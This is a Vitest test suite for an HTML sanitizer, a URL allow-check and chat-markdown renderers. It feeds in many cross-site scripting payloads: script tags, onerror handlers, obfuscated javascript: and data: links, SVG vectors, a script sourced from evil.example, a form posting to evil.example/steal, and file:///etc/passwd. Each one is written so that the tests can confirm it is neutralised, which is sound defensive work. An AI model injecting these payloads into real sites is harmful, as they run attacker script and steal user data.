/*
 * Pins down what may reach the page as markup. The sanitizer is fed HTML and must drop or keep
 * parts of it, the link check decides on addresses alone, and the two renderers turn plain text
 * with light markup into HTML of their own making. Expected output is compared as exact strings,
 * so attribute order, spacing and letter case matter. One group also parses the rendered output
 * again and inspects the resulting elements.
 */
import { describe, expect, it } from 'vitest'
import { escapeHtml, isAllowedUrl, renderChatMarkdown, renderFeedback, sanitizeHtml } from './html'

const REL = 'rel="noopener noreferrer"'

describe('sanitizeHtml: payloads that must not run', () => {
  // A refused address costs an element only that attribute: the link keeps its text and the image
  // stays. Scripts, styles, SVG and MathML vanish with their content, while a form leaves its text
  // `go`. The HTML parser decodes entities such as `&#x61;` before the value is judged, and
  // browsers ignore tabs and leading blanks in an address, so all those spellings mean
  // `javascript:`. In the noscript row the image is only text inside the `title`, and goes away
  // with it.
  it.each([
    ['a script tag', '<p>a<script>alert(1)</script>b</p>', '<p>ab</p>'],
    ['an upper-case script tag with a source', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>x', 'x'],
    ['an onerror attribute', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['onclick and onmouseover attributes', '<p onclick="alert(1)" onmouseover="x()">t</p>', '<p>t</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', `<a ${REL}>x</a>`],
    ['a javascript: link in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>', `<a ${REL}>x</a>`],
    ['a javascript: link with an encoded letter', '<a href="jav&#x61;script:alert(1)">x</a>', `<a ${REL}>x</a>`],
    [
      'a javascript: link wholly entity-encoded',
      '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
      `<a ${REL}>x</a>`,
    ],
    ['a javascript: link with an encoded colon', '<a href="javascript&colon;alert(1)">x</a>', `<a ${REL}>x</a>`],
    ['a javascript: link split by a tab', '<a href="java\tscript:alert(1)">x</a>', `<a ${REL}>x</a>`],
    ['a javascript: link after a blank', '<a href=" javascript:alert(1)">x</a>', `<a ${REL}>x</a>`],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>', `<a ${REL}>x</a>`],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>', `<a ${REL}>x</a>`],
    ['a data: link in upper case', '<a href="DATA:text/html,<script>alert(1)</script>">x</a>', `<a ${REL}>x</a>`],
    ['a data: image', '<img src="data:image/svg+xml;base64,PHN2Zz4=">', '<img>'],
    ['an SVG with onload and a script', '<svg onload="alert(1)"><script>alert(1)</script><circle r="1"/></svg>t', 't'],
    ['an SVG link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', ''],
    ['MathML with a link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', ''],
    ['an iframe', '<iframe src="https://evil.example"></iframe>x', 'x'],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">y', 'y'],
    ['a style attribute with a script address', '<p style="background:url(javascript:alert(1))">t</p>', '<p>t</p>'],
    ['a style attribute that covers the page', '<p style="position:fixed;top:0;left:0;width:100%;height:100%">t</p>', '<p>t</p>'],
    ['a style element, a stylesheet link and a refresh', '<style>body{display:none}</style><link rel=stylesheet href=x><meta http-equiv=refresh content="0;url=javascript:alert(1)">t', 't'],
    ['a srcset', '<img src="a.png" srcset="javascript:alert(1) 1x, https://evil.example/x.png 2x">', '<img src="a.png">'],
    [
      'a form with its action and a button formaction',
      '<form action="https://evil.example/steal"><input name="p"><button formaction="javascript:alert(1)">go</button></form>',
      'go',
    ],
    ['a base element', '<base href="javascript:alert(1)//"><a href="x">x</a>', `<a href="x" ${REL}>x</a>`],
    ['markup hidden in a noscript title', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', '<p></p>'],
    ['a link opening another window by name', '<a href="https://ruvi.example/x" target="_top">x</a>', `<a href="https://ruvi.example/x" ${REL}>x</a>`],
    [
      'a link asking for its opener',
      '<a href="https://ruvi.example/x" target="_blank" rel="opener">x</a>',
      `<a href="https://ruvi.example/x" target="_blank" ${REL}>x</a>`,
    ],
    ['data attributes other than the article slug, and ids', '<p data-x="y" id="c" aria-hidden="true">t</p>', '<p>t</p>'],
  ])('%s is made harmless', (_name, html, safe) => {
    // The whole string is compared, so any leftover fails the row. The link rows near the end also
    // show that `_blank` survives as a target, `_top` does not, and a given `rel` is overwritten.
    expect(sanitizeHtml(html)).toBe(safe)
  })
})

describe('sanitizeHtml: what articles and encyclopedia entries are written with', () => {
  // Input and expected output are the same string, so each row has to be written as the browser
  // serializes it: `text-align: center` with a blank after the colon, void elements without a
  // slash.
  it.each([
    ['headings, paragraphs and emphasis', '<h2>A</h2><h3>B</h3><h4>C</h4><p><strong>s</strong><b>b</b><em>e</em><i>i</i><u>u</u><s>x</s><br></p>'],
    ['lists and quotes', '<ul><li>a</li></ul><ol start="3"><li value="3">b</li></ol><blockquote><p>q</p></blockquote><hr>'],
    ['a table', '<table><thead><tr><th colspan="2">h</th></tr></thead><tbody><tr><td rowspan="1">c</td></tr></tbody></table>'],
    ['a figure with its image', '<figure><img src="https://media.example/y.jpg" alt="a" width="10"><figcaption>c</figcaption></figure>'],
    ['footnote marks and references', '<p>t<sup>1</sup></p><ol class="references"><li>r</li></ol>'],
    ['spans and divisions with classes', '<div class="note"><span class="mark">t</span></div>'],
    ['the alignment of the article editor', '<p style="text-align: center">t</p>'],
  ])('%s stay as written', (_name, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  it('keeps an article link with its slug and class, and gives it rel', () => {
    expect(sanitizeHtml('<a href="/knowledge/articles/a" data-article-slug="a" class="k">x</a>')).toBe(
      `<a href="/knowledge/articles/a" data-article-slug="a" class="k" ${REL}>x</a>`,
    )
  })

  it('keeps only the alignment of a style', () => {
    // `color` goes, and `RIGHT` comes back in lower case with normal spacing: the style is
    // rewritten, not copied.
    expect(sanitizeHtml('<p style="color:red; text-align:RIGHT">t</p>')).toBe('<p style="text-align: right">t</p>')
  })

  it('gives nothing for an empty or missing text', () => {
    expect(sanitizeHtml('')).toBe('')
    // Callers may pass a missing text and still get a string to insert.
    expect(sanitizeHtml(null)).toBe('')
    expect(sanitizeHtml(undefined)).toBe('')
  })
})

describe('isAllowedUrl', () => {
  // Of the schemes tried, `http`, `https` and `mailto` pass, and so does an address without one,
  // including one that starts with `//`. `tel:` is refused though it runs no script. The blank and
  // line break before `javascript:` must not hide the scheme, since browsers strip them.
  it.each([
    ['https://ruvi.example/a', true],
    ['http://ruvi.example/a', true],
    ['HTTPS://ruvi.example/a', true],
    ['mailto:a@ruvi.example', true],
    ['/knowledge/articles/a', true],
    ['articles/b', true],
    ['#fn1', true],
    ['?q=1', true],
    ['//cdn.example/x.png', true],
    ['javascript:alert(1)', false],
    [' \njavascript:alert(1)', false],
    ['data:image/png;base64,AAAA', false],
    ['vbscript:x', false],
    ['tel:+7000', false],
    ['file:///etc/passwd', false],
  ])('%s → %s', (url, allowed) => {
    expect(isAllowedUrl(url)).toBe(allowed)
  })
})

describe('escapeHtml', () => {
  it('escapes "&", "<" and ">" once and leaves quotes', () => {
    // `&amp;` in the input is text like any other, so its ampersand is escaped again to
    // `&amp;amp;`. Quotes stay, so the result suits element content, not attribute values.
    expect(escapeHtml('<a href="x">&amp;</a> \'q\'')).toBe('&lt;a href="x"&gt;&amp;amp;&lt;/a&gt; \'q\'')
  })
})

describe('renderChatMarkdown', () => {
  // A blank line between blocks adds one spacer, leading ones add none. Numbered items keep the
  // number written, so 2, 3 and 5 give those `value`s in one list, and a change from bullets to
  // numbers opens a new list. A marker needs white space after it, so `1.5 кг муки` stays a
  // paragraph. Four `#` no longer make a heading.
  it.each([
    ['an empty text', '', ''],
    ['a missing text', undefined, ''],
    ['one line', 'Привет', '<p>Привет</p>'],
    ['two lines, no spacer', 'Привет\nКак дела?', '<p>Привет</p><p>Как дела?</p>'],
    ['a blank line between', 'Привет\n\nКак дела?', '<p>Привет</p><div class="rvf-spacer"></div><p>Как дела?</p>'],
    ['leading blank lines', '\n\nПривет', '<p>Привет</p>'],
    ['two blank lines give two spacers', 'a\n\n\nb', '<p>a</p><div class="rvf-spacer"></div><div class="rvf-spacer"></div><p>b</p>'],
    ['numbers as written, also after a gap', '2. Овсянка\n3. Яблоко\n5) Кефир', '<ol class="rvf-list"><li value="2">Овсянка</li><li value="3">Яблоко</li><li value="5">Кефир</li></ol>'],
    ['"*" and "-" bullets share a list, a number opens another', '* Гречка\n- Рис\n1. Суп', '<ul class="rvf-list"><li>Гречка</li><li>Рис</li></ul><ol class="rvf-list"><li value="1">Суп</li></ol>'],
    ['dashes alone are paragraphs', '-\n---', '<p>-</p><p>---</p>'],
    ['four "#" is a paragraph', '#### Итог', '<p>#### Итог</p>'],
    ['"## " is rvf-h2', '## Итог', '<p class="rvf-h2">Итог</p>'],
    ['bold', '**Белок** важен', '<p><strong>Белок</strong> важен</p>'],
    ['italics', '*важно*', '<p><em>важно</em></p>'],
    ['a lone asterisk stays', '2 * 3 = 6', '<p>2 * 3 = 6</p>'],
    ['an indented list line', '   - Рис', '<ul class="rvf-list"><li>Рис</li></ul>'],
    ['no white space after the point', '1.5 кг муки', '<p>1.5 кг муки</p>'],
    ['bold and italics in a heading', '### **Итог** и *вывод*', '<p class="rvf-h3"><strong>Итог</strong> и <em>вывод</em></p>'],
    ['an ampersand is escaped once', 'a &amp; b & c', '<p>a &amp;amp; b &amp; c</p>'],
  ])('%s', (_name, text, html) => {
    expect(renderChatMarkdown(text)).toBe(html)
  })

  // Text from the assistant or the server never becomes markup of its own.
  it.each([
    ['an image with onerror', '<img src=x onerror=alert(1)>', '<p>&lt;img src=x onerror=alert(1)&gt;</p>'],
    ['a script tag', '<script>alert(1)</script>', '<p>&lt;script&gt;alert(1)&lt;/script&gt;</p>'],
    ['a tag inside bold', '**<img src=x onerror=alert(1)>**', '<p><strong>&lt;img src=x onerror=alert(1)&gt;</strong></p>'],
    ['javascript: inside markup', '*[ссылка](javascript:alert(1))*', '<p><em>[ссылка](javascript:alert(1))</em></p>'],
    ['a tag in a list item', '- <a href="javascript:alert(1)">x</a>', '<ul class="rvf-list"><li>&lt;a href="javascript:alert(1)"&gt;x&lt;/a&gt;</li></ul>'],
    ['nested asterisks keep the spans nested', '***x***', '<p><strong>*x</strong>*</p>'],
    ['italics inside bold', '**a *b* c**', '<p><strong>a <em>b</em> c</strong></p>'],
    ['a number that is no number', '1<b>. x', '<p>1&lt;b&gt;. x</p>'],
  ])('%s is shown as text', (_name, text, html) => {
    const out = renderChatMarkdown(text)
    expect(out).toBe(html)
    // Parsing the output shows what a browser would build from it: a payload that slipped through
    // as markup would appear as an extra element.
    const host = document.createElement('div')
    host.innerHTML = out
    const tags = [...host.querySelectorAll('*')].map((e) => e.tagName.toLowerCase())
    // No `div` is listed because no row here has a blank line that would need a spacer.
    expect(tags.every((t) => ['p', 'strong', 'em', 'ul', 'ol', 'li'].includes(t))).toBe(true)
    // `class` and `value` belong to the lists; an `onerror` or `href` would fail here.
    expect([...host.querySelectorAll('*')].every((e) => [...e.attributes].every((a) => a.name === 'class' || a.name === 'value'))).toBe(true)
  })
})

describe('renderFeedback', () => {
  it('has the same line rules without italics', () => {
    // In chat the single asterisks would give italics; here they stay as written while bold still
    // works.
    expect(renderFeedback('## Итог\n- *важно* и **белок**')).toBe(
      '<p class="rvf-h2">Итог</p><ul class="rvf-list"><li>*важно* и <strong>белок</strong></li></ul>',
    )
  })
})
